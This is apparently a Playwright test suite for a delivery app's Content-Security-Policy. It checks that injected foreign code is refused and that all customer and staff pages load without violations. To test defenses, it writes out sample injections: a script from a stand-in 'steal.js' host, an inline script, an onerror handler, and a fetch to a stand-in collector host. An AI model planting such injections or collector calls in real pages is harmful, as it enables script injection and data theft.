import { expect, test, type Page } from '@playwright/test';
import { envelopeData, expectRoute, openApp, pushRoute, seedStore, shot, topRoute } from './support/app';
import { apiLogin, placeOrder } from './support/orders';

/**
 * The built page's own Content-Security-Policy (the <meta> the build writes), which is all a device has: its
 * WebView loads the page from the app package, with no server to send a header. The journeys here take the
 * stand-in backend's header off the page so that only the document's policy acts, inject foreign code and
 * see it refused, and walk the pages of both flavours without a single refusal.
 */

interface Violation {
  directive: string;
  blocked: string;
}

/** Every refusal the page reports, recorded from before its first script (init scripts are not subject to it). */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __csp: typeof seen }).__csp = seen;
    document.addEventListener(
      'securitypolicyviolation',
      (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
      true,
    );
  });
}

const violations = (page: Page): Promise<Violation[]> =>
  page.evaluate(() => (window as unknown as { __csp: { directive: string; blocked: string }[] }).__csp);

/** Serves the page as a device's WebView has it: without the backend's policy header. */
async function withoutPolicyHeader(page: Page): Promise<void> {
  await page.route(
    (url) => url.pathname === '/' || url.pathname === '/index.html',
    async (route) => {
      const response = await route.fetch();
      const headers = { ...response.headers() };
      delete headers['content-security-policy'];
      await route.fulfill({ response, headers });
    },
  );
}

const directives = (policy: string) =>
  new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((parts) => parts[0])
      .map((parts) => [parts[0]!, parts.slice(1).sort()] as const),
  );

test('the page’s own policy is the one the backend sends with it', async ({ page }) => {
  const answer = await page.request.get('/');
  const header = answer.headers()['content-security-policy'];
  expect(header, 'the backend sends a policy with the page').toBeTruthy();
  await openApp(page, 'buyer');
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toBeTruthy();
  const fromHeader = directives(header!);
  // A document cannot say who may frame it; only the header does.
  fromHeader.delete('frame-ancestors');
  // This build has no separate API origin: the page's own origin serves it, so the two agree exactly.
  expect(directives(meta!)).toEqual(fromHeader);
});

test('foreign scripts, injected handlers and requests to other origins are refused', async ({ page }) => {
  await recordViolations(page);
  await withoutPolicyHeader(page);
  const [served] = await Promise.all([
    page.waitForEvent('response', (r) => r.request().resourceType() === 'document'),
    openApp(page, 'buyer'),
  ]);
  // Only the document's own policy is in force, as on a device.
  expect(served.headers()['content-security-policy']).toBeUndefined();
  await expectRoute(page, '/login');
  expect(await violations(page), 'the app itself is never refused').toEqual([]);

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __foreign?: string; __handler?: string };
    const external = document.createElement('script');
    external.src = 'https://cdn.example.invalid/steal.js';
    const externalFailed = new Promise<boolean>((resolve) => {
      external.onerror = () => resolve(true);
      external.onload = () => resolve(false);
    });
    document.head.append(external);
    const inline = document.createElement('script');
    inline.textContent = "window.__foreign = 'ran';";
    document.head.append(inline);
    // An injected handler attribute, the usual way markup smuggles script in.
    const image = document.createElement('img');
    image.setAttribute('onerror', "window.__handler = 'ran';");
    const imageFailed = new Promise<void>((resolve) => image.addEventListener('error', () => resolve()));
    image.src = 'data:image/png;base64,AAAA';
    document.body.append(image);
    await imageFailed;
    let fetchRefused = false;
    try {
      await fetch('https://collector.example.invalid/');
    } catch {
      fetchRefused = true;
    }
    return {
      externalFailed: await externalFailed,
      inlineRan: w.__foreign,
      handlerRan: w.__handler,
      fetchRefused,
    };
  });
  expect(outcome).toEqual({
    externalFailed: true,
    inlineRan: undefined,
    handlerRan: undefined,
    fetchRefused: true,
  });
  await expect
    .poll(async () => (await violations(page)).map((v) => `${v.directive} ${v.blocked}`).sort())
    .toEqual(
      [
        'connect-src https://collector.example.invalid/',
        'script-src-attr inline',
        'script-src-elem https://cdn.example.invalid/steal.js',
        'script-src-elem inline',
      ].sort(),
    );
  await shot(page, 'csp-foreign-refused');
});

/** Opens a route and checks it drew its page (neither of the navigator's failure views). */
async function visit(page: Page, name: string, args: Record<string, unknown> = {}): Promise<void> {
  await pushRoute(page, name, args);
  await expectRoute(page, name);
  await page.waitForLoadState('networkidle', { timeout: 3000 }).catch(() => undefined);
  await expect(topRoute(page).getByText(/页面加载失败|页面无法打开/)).toHaveCount(0);
}

test('every customer page works under the policy', async ({ page }) => {
  test.setTimeout(120_000);
  await recordViolations(page);
  await withoutPolicyHeader(page);
  const customer = await apiLogin(page.request, 'customer');
  const order = await placeOrder(page.request, customer);
  await seedStore(page, { user_agree_policy: '1', login_info_key: JSON.stringify(customer) });
  await openApp(page, 'buyer');
  await expectRoute(page, '/mainTab');
  for (const tab of ['订单', '我的', '首页']) await page.getByRole('tab', { name: tab }).tap();
  const routes: [string, Record<string, unknown>?][] = [
    ['/sendPackage'],
    ['/addressList'],
    ['/addressDetail'],
    ['/vehicleSelect'],
    ['/myVehicle'],
    ['/setting'],
    ['/userInfo'],
    ['/cancelAccount'],
    ['/aboutUs', { title: '用户协议', key: 'user' }],
    ['/order', { orderId: order.id }],
    ['/universalViewer', { urls: ['/assets/images/icon_bg.webp'] }],
  ];
  for (const [name, args] of routes) {
    await visit(page, name, args);
    await page.goBack();
    await expectRoute(page, '/mainTab');
  }
  await shot(page, 'csp-customer-pages');
  expect(await violations(page)).toEqual([]);
});

test('every staff page works under the policy', async ({ page }) => {
  test.setTimeout(120_000);
  await recordViolations(page);
  await withoutPolicyHeader(page);
  const customer = await apiLogin(page.request, 'customer');
  const order = await placeOrder(page.request, customer);
  await envelopeData(
    await page.request.post('/__dev/settle-payment', { data: { orderId: order.waybillNumber } }),
  );
  // 周明远, the dispatcher of every station.
  const staff = await apiLogin(page.request, 'employee', '13900000000');
  await seedStore(page, { user_agree_policy: '1', login_info_key: JSON.stringify(staff) });
  await openApp(page, 'seller');
  await expectRoute(page, '/mainEmployeeTab');
  await page.getByRole('tab', { name: '我的' }).tap();
  await page.getByRole('tab', { name: '工作台' }).tap();
  await visit(page, '/employDetail', { waybillNumber: order.waybillNumber });
  for (const [route, extra] of [
    ['/employPickUp', {}],
    ['/employToPackage', {}],
    ['/employToSendThreeLogistics', { code: 60 }],
    ['/employPickedUpInDestination', {}],
    ['/employToDelivered', {}],
  ] as const) {
    // Each form opened with this order's record, as the detail's action bar does.
    await page.evaluate(
      ([r, more]) => {
        interface Entry {
          name: string;
          controller(key: unknown): { detail: unknown };
        }
        const nav = (
          window as unknown as { __nav: { stack: Entry[]; toNamed(n: string, a: unknown): unknown } }
        ).__nav;
        const detail = nav.stack.findLast((e) => e.name === '/employDetail')?.controller(Object).detail;
        void nav.toNamed(r, { orderInfo: detail, ...more });
      },
      [route, extra] as const,
    );
    await expectRoute(page, route);
    await expect(topRoute(page).getByText(/页面加载失败|页面无法打开/)).toHaveCount(0);
    await page.goBack();
    await expectRoute(page, '/employDetail');
  }
  await shot(page, 'csp-staff-pages');
  expect(await violations(page)).toEqual([]);
});
